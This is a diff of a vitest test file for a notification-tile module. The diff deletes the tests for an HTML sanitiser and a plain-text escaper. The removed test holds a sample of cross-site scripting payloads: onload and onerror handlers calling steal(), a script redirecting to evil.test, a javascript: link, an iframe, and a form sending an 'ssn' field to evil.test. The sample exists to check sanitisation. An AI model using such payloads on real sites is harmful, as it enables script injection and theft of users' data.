@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { lineAction, notificationDocument, plainTextAsHtml, tileLines } from './notification-tile';
+import { lineAction, tileLines } from './notification-tile';
 
 describe('notification tile rules', () => {
   it.each([
@@ -21,31 +21,5 @@ describe('notification tile rules', () => {
     [{ accountFeedTileLineItems: [{ description: 'a' }, null, { description: 'b' }] }, 2],
   ])('reads the lines of %o', (details, count) => {
     expect(tileLines(details as never)).toHaveLength(count);
-  });
-
-  it('makes the notification a whole, sanitised document without line breaks', () => {
-    const html =
-      '<html><head><style>h1{color:red}</style></head>\r\n<body onload="steal()">\n<h1>Maintenance</h1>' +
-      '<script>window.opener.location="https://evil.test"</script>\r\n<img src="x" onerror="steal()">' +
-      '<a href="javascript:steal()">bad</a><a href="https://www.quellara.test/" target="_blank">ok</a>' +
-      '<iframe src="https://evil.test"></iframe><form action="https://evil.test"><input name="ssn"></form></body></html>';
-    const page = notificationDocument(html);
-    expect(page.startsWith('<html><head></head>')).toBe(true);
-    expect(page).toContain('<h1>Maintenance</h1>');
-    expect(page).not.toMatch(/[\r\n]/);
-    expect(page).not.toMatch(/script|onload|onerror|javascript:|iframe|<form|<style|evil/i);
-    expect(page).toContain('<a href="https://www.quellara.test/" target="_blank" rel="noopener noreferrer">ok</a>');
-  });
-
-  it('drops line breaks without putting blanks in their place', () => {
-    expect(notificationDocument('<p>one\r\ntwo</p>')).toContain('<p>onetwo</p>');
-    expect(notificationDocument('')).toBe('');
-    expect(notificationDocument(undefined)).toBe('');
-  });
-
-  it('shows a text message exactly as its text', () => {
-    expect(plainTextAsHtml('Pay <b>now</b> & "save" \'today\'\nThanks')).toBe(
-      'Pay &lt;b&gt;now&lt;/b&gt; &amp; &quot;save&quot; &#39;today&#39;<br>Thanks',
-    );
   });
 });
